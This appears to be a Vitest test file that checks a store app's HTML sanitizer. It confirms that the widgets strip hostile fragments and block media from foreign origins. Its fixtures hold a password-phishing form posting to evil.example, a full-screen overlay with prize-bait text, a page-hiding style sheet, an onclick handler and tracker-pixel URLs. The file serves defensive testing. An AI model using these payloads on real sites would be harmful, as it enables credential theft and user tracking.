/*
 * Feeds broken and ordinary store fragments through the code that cleans them and inspects the
 * resulting DOM, not the string. The first group goes through three widgets that show store HTML,
 * two rendered by React and one parsed from the text it generates, so each has to hand over
 * cleaned markup. The other tests call sanitizeStoreHtml directly, for what it must keep and for
 * the media addresses it lets through.
 */
import { render } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { HtmlFragment } from '../widgets/html_fragment';
import { _generateHtml } from '../widgets/static_content_widget';
import { PriceWidgetHtml } from '../widgets/price_widget';
import { sanitizeStoreHtml } from './store_html';
import { serverRoot } from './server_configuration';

// What a hostile or broken store fragment carries besides scripts: a style sheet that hides the
// app, an overlay fixed over the whole screen, and a form that asks for the password.
const overlay =
  '<style>body { display: none }</style>' +
  '<div style="position: fixed; inset: 0; z-index: 9999">ربحت جائزة</div>' +
  '<form action="https://evil.example/steal"><input name="password"><button>ادخل</button></form>' +
  '<p data-track="1" onclick="alert(1)">نص</p>';

function parsed(html: string): Document {
  return new DOMParser().parseFromString(html, 'text/html');
}

/**
 * The text check keeps an empty result from passing the three absence checks. Its word sits in the
 * paragraph that carries onclick and data-track, so those attributes must go while the element's
 * text stays.
 */
function expectInert(root: ParentNode) {
  expect(root.querySelector('style, form, input, button, script')).toBeNull();
  expect(root.querySelector('[style*="fixed"]')).toBeNull();
  expect(root.querySelector('[onclick], [data-track]')).toBeNull();
  expect(root.textContent).toContain('نص');
}

describe('store HTML', () => {
  // Each row holds a function, so the rendering happens inside its own test and not while the
  // table is built.
  it.each<[string, () => ParentNode]>([
    ['a description', () => render(<HtmlFragment html={overlay} />).container],
    ['a home block', () => parsed(_generateHtml(overlay, '')).body],
    ['a price', () => render(<PriceWidgetHtml html={overlay} />).container],
  ])('leaves no style, overlay or form in %s', (_, rendered) => {
    expectInert(rendered());
  });

  it('keeps what content pages and descriptions show', () => {
    // The picture's address starts with serverRoot() because keepStoreMediaOnly removes media of
    // another origin; the video's relative path resolves against the same root. The link may point
    // elsewhere, since only media tags are checked.
    const html =
      '<h2 class="title">الوصف</h2><a href="https://tarvo.example/p">رابط</a>' +
      `<img src="${serverRoot()}/storage/a.png" alt="صورة" width="100">` +
      '<table><tr><td colspan="2">خلية</td></tr></table>' +
      '<video controls src="/storage/v.mp4"></video>';
    const clean = parsed(sanitizeStoreHtml(html)).body;
    expect(clean.querySelector('h2.title')?.textContent).toBe('الوصف');
    expect(clean.querySelector('a')?.getAttribute('href')).toBe('https://tarvo.example/p');
    expect(clean.querySelector('img')?.getAttribute('alt')).toBe('صورة');
    expect(clean.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect(clean.querySelector('video')?.hasAttribute('controls')).toBe(true);
  });

  it('loads pictures and media from the store only, never from a tracker', () => {
    // An address such as //tracker.example/p.png takes the store's scheme but keeps its own host,
    // so its origin differs. The video has only a poster, which is checked like a src, and the
    // data:image picture passes before origins are compared.
    const html =
      '<p>مراجعة</p><img src="https://tracker.example/pixel.gif?who=1" alt="x">' +
      '<img src="//tracker.example/p.png"><video poster="https://tracker.example/p.jpg"></video>' +
      '<audio src="http://tracker.example/a.mp3"></audio>' +
      `<img src="${serverRoot()}/storage/ok.png" alt="ok"><img src="data:image/png;base64,iVBORw0KGgo=" alt="inline">`;
    const clean = parsed(sanitizeStoreHtml(html)).body;
    expect(clean.innerHTML).not.toContain('tracker.example');
    // The alt texts tell which pictures survived: a refused one is removed as an element, not just
    // stripped of its src.
    expect([...clean.querySelectorAll('img')].map((img) => img.getAttribute('alt'))).toEqual([
      'ok',
      'inline',
    ]);
    expect(clean.querySelector('video, audio')).toBeNull();
    expect(clean.textContent).toContain('مراجعة');
  });
});
